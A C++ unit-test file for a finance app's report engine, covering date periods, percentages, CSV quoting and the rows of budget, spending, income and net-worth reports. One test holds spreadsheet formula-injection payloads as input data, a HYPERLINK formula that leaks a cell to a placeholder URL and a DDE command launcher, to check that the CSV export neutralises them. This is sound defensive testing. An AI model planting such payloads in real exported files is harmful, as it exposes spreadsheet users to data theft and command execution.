// The report engine: periods, months, percentages, the comma-separated
// text and the rows of each report kind on small ledgers.
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "model/dates_util.hpp"
#include "model/ledger.hpp"
#include "model/reports.hpp"

using model::CatKind;
using model::Ledger;
using model::Period;
using model::Transaction;
using reports::Table;
using test::txn;
using test::ymd;

namespace {

using Rows = std::vector<std::vector<std::string>>;

// The amount is signed as seen from the account the transaction is stored on, so a negative one
// moves money from "from" to "to". The category stays empty.
Transaction transfer(uint32_t from, uint32_t to, model::Date date, double amount) {
    Transaction t = txn(from, date, "", amount);
    t.transfer = to;
    return t;
}

// The kind is Checking for each account, so a report that separates assets from debts in these
// tests must do it by the balance and not by the kind.
model::Account account(uint32_t id, double opening, model::Date opened, bool closed = false) {
    return model::Account{id, "Account " + std::to_string(id), model::AccountKind::Checking, opening, opened, closed};
}

}  // namespace

// Ranges consist of whole calendar months. Each ends on the last day of its last month, even where
// today is earlier, so year to date on 15 January runs to the 31st.
TEST(Periods, RangesAtMonthAndYearEdges) {
    struct Case {
        model::Date today;
        Period period;
        model::Date start, end;
    };
    // The periods of several months include the current one: the last 3 from January go back two
    // months to November, the last 12 go back eleven to February. Going back month by month has to
    // start from the first of the month, since a date such as 31 February doesn't exist.
    const Case cases[] = {
        {ymd(2026, 1, 15), Period::ThisMonth, ymd(2026, 1, 1), ymd(2026, 1, 31)},
        {ymd(2026, 1, 15), Period::LastMonth, ymd(2025, 12, 1), ymd(2025, 12, 31)},
        {ymd(2026, 1, 15), Period::Last3, ymd(2025, 11, 1), ymd(2026, 1, 31)},
        {ymd(2026, 1, 15), Period::YearToDate, ymd(2026, 1, 1), ymd(2026, 1, 31)},
        {ymd(2026, 1, 15), Period::Last12, ymd(2025, 2, 1), ymd(2026, 1, 31)},
        // The last day of a long month: last month is a short one.
        {ymd(2026, 3, 31), Period::LastMonth, ymd(2026, 2, 1), ymd(2026, 2, 28)},
        {ymd(2026, 3, 31), Period::Last3, ymd(2026, 1, 1), ymd(2026, 3, 31)},
        // Leap years: February runs to the 29th, and a year back from it.
        {ymd(2024, 2, 29), Period::ThisMonth, ymd(2024, 2, 1), ymd(2024, 2, 29)},
        {ymd(2024, 2, 29), Period::Last12, ymd(2023, 3, 1), ymd(2024, 2, 29)},
        {ymd(2024, 3, 1), Period::LastMonth, ymd(2024, 2, 1), ymd(2024, 2, 29)},
        {ymd(2025, 3, 1), Period::LastMonth, ymd(2025, 2, 1), ymd(2025, 2, 28)},
        // The year's last and first days.
        {ymd(2025, 12, 31), Period::YearToDate, ymd(2025, 1, 1), ymd(2025, 12, 31)},
        {ymd(2026, 1, 1), Period::LastMonth, ymd(2025, 12, 1), ymd(2025, 12, 31)},
        {ymd(2026, 2, 1), Period::Last3, ymd(2025, 12, 1), ymd(2026, 2, 28)},
    };
    for (const Case& c : cases) {
        const reports::DateRange r = reports::range(c.period, c.today);
        // The date and period are printed on failure, as the cases share this one line.
        EXPECT_EQ(r.start, c.start) << model::iso_date(c.today) << " " << model::label(c.period);
        EXPECT_EQ(r.end, c.end) << model::iso_date(c.today) << " " << model::label(c.period);
    }
}

// The list holds the first day of each month from the one containing "from" up to the last first
// day that is not after "to". Both ends count even when the range touches a month for just one
// day.
TEST(Periods, MonthsOfARange) {
    struct Case {
        model::Date from, to;
        std::vector<model::Date> months;
    };
    // From 31 January to 1 March gives three months, although only February lies wholly inside. In
    // the last case there is no following month to step to, so the loop has to stop before it
    // computes one.
    const Case cases[] = {
        {ymd(2026, 1, 31), ymd(2026, 3, 1), {ymd(2026, 1, 1), ymd(2026, 2, 1), ymd(2026, 3, 1)}},
        {ymd(2026, 3, 15), ymd(2026, 3, 20), {ymd(2026, 3, 1)}},
        {ymd(2025, 11, 30), ymd(2026, 1, 1), {ymd(2025, 11, 1), ymd(2025, 12, 1), ymd(2026, 1, 1)}},
        // The month's first day is after the end: nothing.
        {ymd(2026, 3, 15), ymd(2026, 2, 28), {}},
        // The last month a date can hold ends the list.
        {ymd(model::Date::MAX_YEAR, 12, 5), ymd(model::Date::MAX_YEAR, 12, 31), {ymd(model::Date::MAX_YEAR, 12, 1)}},
    };
    for (const Case& c : cases) {
        EXPECT_EQ(reports::months_in(c.from, c.to), c.months) << model::iso_date(c.from);
    }
}

// A base closer to zero than half a cent gives a dash instead of a division. The limit itself
// counts as a base: 5 / 0.005 is 100000%.
TEST(ReportTexts, PercentagesRoundHalvesToEvenAndNeedABase) {
    struct Case {
        double part, base;
        const char* text;
    };
    // Halves go to the even neighbour: 12.5 becomes 12 and 37.5 becomes 38, 2.5 becomes 2 and 3.5
    // becomes 4. A small negative result keeps its sign as -0%.
    const Case cases[] = {
        {5, 0.004, "\u2014"},  {5, -0.0049, "\u2014"}, {0, 0, "\u2014"},  {50, 200, "25%"},
        {1, 8, "12%"},         {3, 8, "38%"},          {7, 200, "4%"},    {5, 200, "2%"},
        {-0.3, 100, "-0%"},    {0.3, -100, "-0%"},     {1, 3, "33%"},     {-150, 100, "-150%"},
        {5, 0.005, "100000%"}, {0, 100, "0%"},
    };
    for (const Case& c : cases) EXPECT_EQ(reports::pct(c.part, c.base), c.text) << c.part << " of " << c.base;
}

TEST(ReportTexts, MonthLabels) {
    EXPECT_EQ(reports::month_year(ymd(2026, 1, 1)), "January 2026");
    EXPECT_EQ(reports::month_year(ymd(2025, 9, 1)), "September 2025");
    EXPECT_EQ(reports::month_short(ymd(2026, 1, 1)), "Jan 26");
    // The year is cut to two digits and padded with a zero, so 2009 gives 09 and 2000 gives 00.
    EXPECT_EQ(reports::month_short(ymd(2009, 12, 1)), "Dec 09");
    EXPECT_EQ(reports::month_short(ymd(2000, 5, 1)), "May 00");
}

TEST(ReportTexts, TopLevelTotals) {
    // The name up to the first colon is the key, at whatever depth: 5 + 20 + 1.5 = 26.5 for Food.
    // Names are not trimmed, so "Rent " with its space stays apart from "Rent".
    const model::Totals totals{{"Food", 5}, {"Food:Dining", 20}, {"Food:Dining:Cafe", 1.5}, {"Rent", 900}, {"Rent ", 1}};
    EXPECT_EQ(reports::top_totals(totals), (model::Totals{{"Food", 26.5}, {"Rent", 900}, {"Rent ", 1}}));
    EXPECT_TRUE(reports::top_totals({}).empty());
}

// A cell is quoted when it holds a quote or a comma, and quotes inside it are doubled. A line
// break alone doesn't cause quoting. Lines are joined by line breaks, with none after the last.
TEST(ReportTexts, CommaSeparatedTextQuotesOnlyQuotesAndCommas) {
    Table t({"Category", "Spent"});
    t.push({"Say \"hi\", please", "$1,000.00"});
    // Bold affects the display only and leaves no trace in the text.
    t.push_bold({"      Dining", "$999.99"});
    t.push({"January 2026", "-$5.00"});
    t.push({"two\nlines", ""});
    EXPECT_EQ(t.csv(),
              "Category,Spent\n"
              "\"Say \"\"hi\"\", please\",\"$1,000.00\"\n"
              "      Dining,$999.99\n"
              "January 2026,-$5.00\n"
              "two\nlines,");
    EXPECT_EQ(Table({"Month", "Income"}).csv(), "Month,Income");
    // Bold rows are kept as positions in rows, counted from 0 without the header.
    EXPECT_EQ(t.bold, std::vector<size_t>{1});
}

// Only a line's first cell, its name, is text: one that a spreadsheet would
// read as a formula gets an apostrophe inside the usual quoting, while
// money and percentages keep their signs as they are.
TEST(ReportTexts, CommaSeparatedTextGuardsRowNamesButNotFigures) {
    // The apostrophe is added first and the quoting follows, so "@Home, Garden" ends up with the
    // apostrophe inside its quotes. It depends on the first character alone: =, +, -, @, a tab or
    // a carriage return.
    const struct {
        std::vector<std::string> row;
        const char* line;
    } cases[] = {
        {{"=HYPERLINK(\"http://x?\"&A1,\"x\")", "-$2.00", "-12%"},
         "\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"x\"\")\",-$2.00,-12%"},
        {{"=cmd|' /C calc'!A0", "$1,000.00", "+$5.00"}, "'=cmd|' /C calc'!A0,\"$1,000.00\",+$5.00"},
        {{"-Misc", "-$2.00", "-0%"}, "'-Misc,-$2.00,-0%"},
        {{"+1", "-$1,234.50", "\u2014"}, "'+1,\"-$1,234.50\",\u2014"},
        {{"@Home, Garden", "+$0.01", "5%"}, "\"'@Home, Garden\",+$0.01,5%"},
        {{"\tTab", "-$2.00", ""}, "'\tTab,-$2.00,"},
        {{"\rReturn", "-$2.00", ""}, "'\rReturn,-$2.00,"},
        {{"      -Misc", "-$2.00", "100%"}, "      -Misc,-$2.00,100%"},  // indented: starts with spaces
        {{"Total", "-$12.50", "100%"}, "Total,-$12.50,100%"},
        {{"January 2026", "-$2.00", "-3%"}, "January 2026,-$2.00,-3%"},
        {{"06/15/2026", "-$2.00", "+$5.00"}, "06/15/2026,-$2.00,+$5.00"},
    };
    for (const auto& c : cases) {
        // A new table for each case, so that the text is just the header and the one line under
        // test.
        Table t({"Category", "Spent", "Share"});
        t.push(c.row);
        EXPECT_EQ(t.csv(), std::string("Category,Spent,Share\n") + c.line) << c.row[0];
    }
}

// ---------------------------------------------------------------- month totals

TEST(MonthTotals, IncomeAndSpendingOfTheRestOfTheMonth) {
    Ledger l;
    l.categories = {{"Salary", CatKind::Income}, {"Food", CatKind::Expense}, {"Food:Dining", CatKind::Expense}};
    // The list mixes what counts with what must not. Kind comes from the category list, with
    // unlisted names as spending, and the signs are kept, so money back reduces spending.
    l.transactions = {
        txn(1, ymd(2026, 3, 1), "Salary", 2000),
        txn(1, ymd(2026, 3, 4), "Food:Dining", -40),
        txn(1, ymd(2026, 3, 9), "Unlisted", -10),       // not in the list: spending
        txn(1, ymd(2026, 3, 10), "Food", 15),            // a refund lowers spending
        txn(1, ymd(2026, 3, 11), "Transfer:Out", -500),  // a transfer category counts nowhere
        txn(1, ymd(2026, 3, 12), "", -7),                // nor does no category
        transfer(1, 2, ymd(2026, 3, 13), -300),
        txn(1, ymd(2026, 2, 28), "Food", -99),  // the months around it
        txn(1, ymd(2026, 4, 1), "Salary", 99),
    };
    Transaction split = txn(1, ymd(2026, 3, 31), "", -60);
    // The parts of a split are sorted one by one: 25 is spending, 5 is income and the transfer
    // part of 40 counts nowhere. The last day of the month is included.
    split.splits = {{"Food", -25, ""}, {"Salary", 5, ""}, {"Transfer", -40, ""}};
    l.transactions.push_back(split);

    // Income is 2000 + 5. Spending is 40 + 10 - 15 + 25 = 60.
    EXPECT_EQ(reports::month_totals(l, ymd(2026, 3, 1)), (reports::MonthTotals{2005, 60}));
    // From a later day of the month only the rest of it counts.
    EXPECT_EQ(reports::month_totals(l, ymd(2026, 3, 10)), (reports::MonthTotals{5, 10}));
    EXPECT_EQ(reports::month_totals(Ledger(), ymd(2026, 3, 1)), (reports::MonthTotals{0, 0}));
}

// ---------------------------------------------------------------- budget vs actual

TEST(BudgetVsActual, AnEmptyMonthHasOnlyTheTotals) {
    // A listed category with neither a budget nor an actual gets no row, whereas both totals
    // appear regardless. Their share used is a dash because the budget is zero.
    Ledger l;
    l.categories = {{"Salary", CatKind::Income}, {"Rent", CatKind::Expense}};
    const Table t = reports::budget_vs_actual(l, ymd(2026, 1, 1), ymd(2026, 1, 31));
    EXPECT_EQ(t.headers, (std::vector<std::string>{"Category", "Budget", "Actual", "Difference", "% used"}));
    EXPECT_EQ(t.rows, (Rows{{"Total income", "$0.00", "$0.00", "$0.00", "\u2014"},
                            {"Total expenses", "$0.00", "$0.00", "$0.00", "\u2014"}}));
    EXPECT_EQ(t.bold, (std::vector<size_t>{0, 1}));
}

// Budgets and actuals follow different rules: a budget counts if its category is listed, while an
// actual counts for its parent even if its own category is not listed.
TEST(BudgetVsActual, RowsRollUpListedBudgetsAndEveryActual) {
    Ledger l;
    l.categories = {
        {"Salary", CatKind::Income},        {"Food", CatKind::Expense},
        {"Food:Dining", CatKind::Expense},  {"Food:Groceries", CatKind::Expense},
        {"Home", CatKind::Expense},         {"Home:Repairs", CatKind::Expense},
        {"Rent", CatKind::Expense},         {"Travel", CatKind::Expense},
    };
    // The same date serves as the budget month and as the start of the report.
    const model::Date jan = ymd(2026, 1, 1);
    l.set_budget(jan, "Salary", 3000);
    l.set_budget(jan, "Food:Groceries", 100);  // the parent has none of its own
    l.set_budget(jan, "Food:Snacks", 40);      // not listed: never counted
    l.set_budget(jan, "Rent", 200);
    l.set_budget(jan, "Travel", 0.004);  // too small to be kept
    l.set_budget(ymd(2026, 2, 1), "Rent", 999);  // another month
    l.transactions = {
        txn(1, ymd(2026, 1, 2), "Salary", 3100),
        txn(1, ymd(2026, 1, 5), "Food:Groceries", -80),
        txn(1, ymd(2026, 1, 6), "Food:Snacks", -12),  // unlisted, yet inside Food's actual
        txn(1, ymd(2026, 1, 7), "Rent", -210),
    };
    const Table t = reports::budget_vs_actual(l, jan, ymd(2026, 1, 31));
    // The difference is budget minus actual for income too, so earning more than planned shows as
    // negative. Food's actual is 80 + 12 = 92, although its rows below show just 80. The expenses
    // total counts top levels once: 100 + 200 = 300 against 92 + 210 = 302, or 100.67%, shown as
    // 101%.
    EXPECT_EQ(t.rows, (Rows{
                          {"Salary", "$3,000.00", "$3,100.00", "-$100.00", "103%"},
                          {"Total income", "$3,000.00", "$3,100.00", "-$100.00", "103%"},
                          {"Food", "$100.00", "$92.00", "$8.00", "92%"},
                          {"      Groceries", "$100.00", "$80.00", "$20.00", "80%"},
                          {"Rent", "$200.00", "$210.00", "-$10.00", "105%"},
                          {"Total expenses", "$300.00", "$302.00", "-$2.00", "101%"},
                      }));
    // Food is bold as a parent; Home has a subcategory but no row at all.
    EXPECT_EQ(t.bold, (std::vector<size_t>{1, 2, 5}));
}

// Bold depends on having a listed subcategory, not on whether that one has a row: Car:Tolls has no
// budget and no spending and doesn't appear.
TEST(BudgetVsActual, AParentWithoutActivityBelowItIsStillBold) {
    Ledger l;
    l.categories = {{"Car", CatKind::Expense}, {"Car:Tolls", CatKind::Expense}};
    l.transactions = {txn(1, ymd(2026, 1, 3), "Car", -30)};
    l.set_budget(ymd(2026, 1, 1), "Car", 8);
    const Table t = reports::budget_vs_actual(l, ymd(2026, 1, 1), ymd(2026, 1, 31));
    // 30 of 8 is 375%; the share used is not capped at 100%.
    EXPECT_EQ(t.rows, (Rows{{"Total income", "$0.00", "$0.00", "$0.00", "\u2014"},
                            {"Car", "$8.00", "$30.00", "-$22.00", "375%"},
                            {"Total expenses", "$8.00", "$30.00", "-$22.00", "375%"}}));
    EXPECT_EQ(t.bold, (std::vector<size_t>{0, 1, 2}));
}

TEST(BudgetVsActual, PercentUsedNeedsABudget) {
    // One budget and actual with the text expected in the last column.
    struct Case {
        double budget, actual;
        const char* used;
    };
    const Case cases[] = {{0.004, 5, "\u2014"}, {200, 50, "25%"}, {8, 1, "12%"}, {8, 3, "38%"}};
    for (const Case& c : cases) {
        Ledger l;
        l.categories = {{"Food", CatKind::Expense}};
        // Written straight into the map, because set_budget drops an amount this small and the
        // case would then test a missing budget instead. The outer key is the month as year and
        // month.
        l.budgets["2026-01"]["Food"] = c.budget;  // as a file may hold it
        l.transactions = {txn(1, ymd(2026, 1, 9), "Food", -c.actual)};
        const Table t = reports::budget_vs_actual(l, ymd(2026, 1, 1), ymd(2026, 1, 31));
        ASSERT_EQ(t.rows.size(), 3u);
        // Row 1 is Food, between the two totals, and column 4 is the share used.
        EXPECT_EQ(t.rows[1][4], c.used) << c.budget << " " << c.actual;
    }
}

// ---------------------------------------------------------------- spending

TEST(Spending, NoSpendingLeavesTheTotal) {
    Ledger l;
    l.categories = {{"Salary", CatKind::Income}};
    l.transactions = {txn(1, ymd(2026, 1, 3), "Salary", 1000)};
    const Table t = reports::spending(l, ymd(2026, 1, 1), ymd(2026, 1, 31));
    EXPECT_EQ(t.headers, (std::vector<std::string>{"Category", "Spent", "Share", "Per month"}));
    EXPECT_EQ(t.rows, (Rows{{"Total", "$0.00", "100%", "$0.00"}}));
    EXPECT_EQ(t.bold, std::vector<size_t>{0});
}

// Rows form a tree that is sorted at each level by amount, so a parent stays directly above its
// subtree whatever the amounts elsewhere. Each parent includes what lies below it: Food is 60 + 90
// + 30 = 180.
TEST(Spending, LargestFirstWithEachParentBeforeItsSubtree) {
    Ledger l;
    l.categories = {{"Salary", CatKind::Income},  {"Salary:Bonus", CatKind::Income}, {"Auto", CatKind::Expense},
                    {"Food", CatKind::Expense},   {"Food:Dining", CatKind::Expense}, {"Food:Groceries", CatKind::Expense},
                    {"Zoo", CatKind::Expense}};
    l.transactions = {
        txn(1, ymd(2025, 11, 3), "Zoo", -150),
        txn(1, ymd(2025, 12, 3), "Auto", -150),  // equal to Zoo: path order
        txn(1, ymd(2026, 1, 3), "Food:Groceries", -60),
        txn(1, ymd(2026, 1, 4), "Food:Dining", -90),
        txn(1, ymd(2026, 1, 5), "Food:Dining:Cafe", -30),  // not listed, still under Dining
        txn(1, ymd(2026, 1, 6), "Salary:Bonus", 500),
        txn(1, ymd(2026, 1, 7), "Gifts", 20),  // an unlisted refund: negative spending
    };
    const Table t = reports::spending(l, ymd(2025, 11, 1), ymd(2026, 1, 31));
    // Total 150 + 150 + 60 + 90 + 30 - 20 = 460 over three months.
    EXPECT_EQ(t.rows, (Rows{
                          {"Food", "$180.00", "39%", "$60.00"},
                          {"      Dining", "$120.00", "26%", "$40.00"},
                          {"            Cafe", "$30.00", "7%", "$10.00"},
                          {"      Groceries", "$60.00", "13%", "$20.00"},
                          {"Auto", "$150.00", "33%", "$50.00"},
                          {"Zoo", "$150.00", "33%", "$50.00"},
                          {"Gifts", "-$20.00", "-4%", "-$6.67"},
                          {"Total", "$460.00", "100%", "$153.33"},
                      }));
    // Dining is bold because Cafe has a row below it, even though Cafe is not in the category
    // list.
    EXPECT_EQ(t.bold, (std::vector<size_t>{0, 1, 7}));
}

TEST(Spending, PerMonthDividesByTheMonthsOfThePeriod) {
    Ledger l;
    l.categories = {{"Rent", CatKind::Expense}};
    // One payment in January lies in each of the periods, so only the number of months changes the
    // result.
    l.transactions = {txn(1, ymd(2026, 1, 3), "Rent", -900)};
    const model::Date today = ymd(2026, 1, 20);
    const struct {
        Period period;
        const char* per_month;
    } cases[] = {{Period::Last3, "$300.00"}, {Period::ThisMonth, "$900.00"}, {Period::Last12, "$75.00"}};
    for (const auto& c : cases) {
        const reports::DateRange r = reports::range(c.period, today);
        EXPECT_EQ(reports::spending(l, r.start, r.end).rows[0][3], c.per_month) << model::label(c.period);
    }
    // Seen from February, last month is January alone, so the divisor is 1 again.
    const reports::DateRange last = reports::range(Period::LastMonth, ymd(2026, 2, 20));
    EXPECT_EQ(reports::spending(l, last.start, last.end).rows[0][3], "$900.00");
}

TEST(Spending, AnEmptyTopLevelIsUncategorizedAndNeverOpened) {
    Ledger l;
    // The name starts with a colon, so the part before it, the top level, is empty.
    l.transactions = {txn(1, ymd(2026, 1, 3), ":Odd", -10)};
    const Table t = reports::spending(l, ymd(2026, 1, 1), ymd(2026, 1, 31));
    // The amount still counts at the top level under the label for no category, but the part after
    // the colon gets no row of its own.
    EXPECT_EQ(t.rows, (Rows{{"Uncategorized", "$10.00", "100%", "$10.00"}, {"Total", "$10.00", "100%", "$10.00"}}));
    // Just the total is bold: the first row isn't marked as a parent.
    EXPECT_EQ(t.bold, std::vector<size_t>{1});
}

// ---------------------------------------------------------------- income vs expense

TEST(IncomeExpense, OneRowPerMonthAndTheTotal) {
    Ledger l;
    l.categories = {{"Salary", CatKind::Income}, {"Rent", CatKind::Expense}};
    l.transactions = {
        txn(1, ymd(2025, 12, 1), "Salary", 2000), txn(1, ymd(2025, 12, 2), "Rent", -1500),
        txn(1, ymd(2026, 1, 2), "Rent", -1500),   txn(1, ymd(2026, 2, 28), "Salary", 4000),
        txn(1, ymd(2026, 2, 28), "Rent", -1000),
    };
    // A range that starts and ends inside months still takes them whole.
    const Table t = reports::income_expense(l, ymd(2025, 12, 15), ymd(2026, 2, 3));
    EXPECT_EQ(t.headers, (std::vector<std::string>{"Month", "Income", "Expenses", "Net", "Saved"}));
    // The last column is net divided by income: 500 / 2000 = 25%. January has no income and shows
    // a dash. The total's 33% comes from the summed figures, 2000 / 6000, and isn't an average of
    // the months.
    EXPECT_EQ(t.rows, (Rows{
                          {"December 2025", "$2,000.00", "$1,500.00", "$500.00", "25%"},
                          {"January 2026", "$0.00", "$1,500.00", "-$1,500.00", "\u2014"},
                          {"February 2026", "$4,000.00", "$1,000.00", "$3,000.00", "75%"},
                          {"Total", "$6,000.00", "$4,000.00", "$2,000.00", "33%"},
                      }));
    EXPECT_EQ(t.bold, std::vector<size_t>{3});
}

// ---------------------------------------------------------------- net worth

TEST(NetWorth, MonthEndsUpToTodayWithTheChange) {
    Ledger l;
    const model::Date opened = ymd(2025, 10, 20);
    // Account 3 is closed but its money still counts. Account 4 opens in January, so its 50 is
    // missing from the earlier rows.
    l.accounts = {account(1, 1000, opened), account(2, -400, opened), account(3, 500, opened, true),
                  account(4, 50, ymd(2026, 1, 10))};
    l.transactions = {
        txn(1, ymd(2025, 11, 30), "Salary", 300),
        transfer(1, 2, ymd(2025, 12, 5), -100),  // pays 100 of the debt
        txn(2, ymd(2026, 1, 10), "Food", -50),
        txn(1, ymd(2026, 1, 25), "Rent", -900),  // after today: not yet
    };
    const model::Date today = ymd(2026, 1, 15);

    const reports::DateRange last3 = reports::range(Period::Last3, today);
    const Table t = reports::net_worth(l, last3.start, last3.end, today);
    EXPECT_EQ(t.headers, (std::vector<std::string>{"Month end", "Assets", "Debts", "Net worth", "Change"}));
    // Accounts with a positive balance add up to assets and those with a negative one to debts. In
    // November that is 1300 + 500 against -400. The transfer lowers both sides by 100 in December,
    // so net worth doesn't move. The last row stands at today instead of 31 January.
    EXPECT_EQ(t.rows, (Rows{
                          {"11/30/2025", "$1,800.00", "-$400.00", "$1,400.00", ""},
                          {"12/31/2025", "$1,700.00", "-$300.00", "$1,400.00", "+$0.00"},
                          {"01/15/2026", "$1,750.00", "-$350.00", "$1,400.00", "+$0.00"},
                      }));
    EXPECT_TRUE(t.bold.empty());

    const reports::DateRange month = reports::range(Period::ThisMonth, today);
    // The first row of a report has no change, even when the ledger holds earlier months: the
    // comparison is with the row above, not with the month before.
    EXPECT_EQ(reports::net_worth(l, month.start, month.end, today).rows,
              (Rows{{"01/15/2026", "$1,750.00", "-$350.00", "$1,400.00", ""}}));

    // The gift raises the closed account in December, and the fees fall in January before today,
    // so each new transaction affects a different row's change.
    l.transactions.push_back(txn(3, ymd(2025, 12, 20), "Gift", 250));
    l.transactions.push_back(txn(2, ymd(2026, 1, 2), "Fees", -1000));
    const Table changed = reports::net_worth(l, last3.start, last3.end, today);
    // December rises from 1400 to 1650, and the row for November is unchanged.
    EXPECT_EQ(changed.rows[1][4], "+$250.00");
    // January is 1400 + 250 - 1000 = 650, which is 1000 less than December's 1650. The debt
    // becomes -350 - 1000 = -1350.
    EXPECT_EQ(changed.rows[2][4], "-$1,000.00");
    EXPECT_EQ(changed.rows[2][2], "-$1,350.00");
}

// Goes through report_table, which picks the report by its kind. The two reports by month still
// list each month of the range, with zeros, so an empty ledger doesn't mean an empty table.
TEST(Reports, AnEmptyLedgerGivesOnlyTheTotalRows) {
    const Ledger l;
    const model::Date today = ymd(2026, 5, 10);
    const reports::DateRange r = reports::range(Period::Last3, today);
    struct Case {
        model::ReportKind kind;
        Rows rows;
    };
    // Net worth has no total row and ends at today, 10 May, while the income report names May as a
    // whole month.
    const Case cases[] = {
        {model::ReportKind::BudgetVsActual,
         {{"Total income", "$0.00", "$0.00", "$0.00", "\u2014"}, {"Total expenses", "$0.00", "$0.00", "$0.00", "\u2014"}}},
        {model::ReportKind::Spending, {{"Total", "$0.00", "100%", "$0.00"}}},
        {model::ReportKind::IncomeExpense,
         {{"March 2026", "$0.00", "$0.00", "$0.00", "\u2014"},
          {"April 2026", "$0.00", "$0.00", "$0.00", "\u2014"},
          {"May 2026", "$0.00", "$0.00", "$0.00", "\u2014"},
          {"Total", "$0.00", "$0.00", "$0.00", "\u2014"}}},
        {model::ReportKind::NetWorth,
         {{"03/31/2026", "$0.00", "$0.00", "$0.00", ""},
          {"04/30/2026", "$0.00", "$0.00", "$0.00", "+$0.00"},
          {"05/10/2026", "$0.00", "$0.00", "$0.00", "+$0.00"}}},
    };
    for (const Case& c : cases) {
        const Table t = reports::report_table(l, c.kind, r.start, r.end, today);
        EXPECT_EQ(t.rows, c.rows) << model::label(c.kind);
        // A row has as many cells as there are headers, blank ones included, such as the first
        // change in the net worth report.
        for (const auto& row : t.rows) EXPECT_EQ(row.size(), t.headers.size());
    }
}
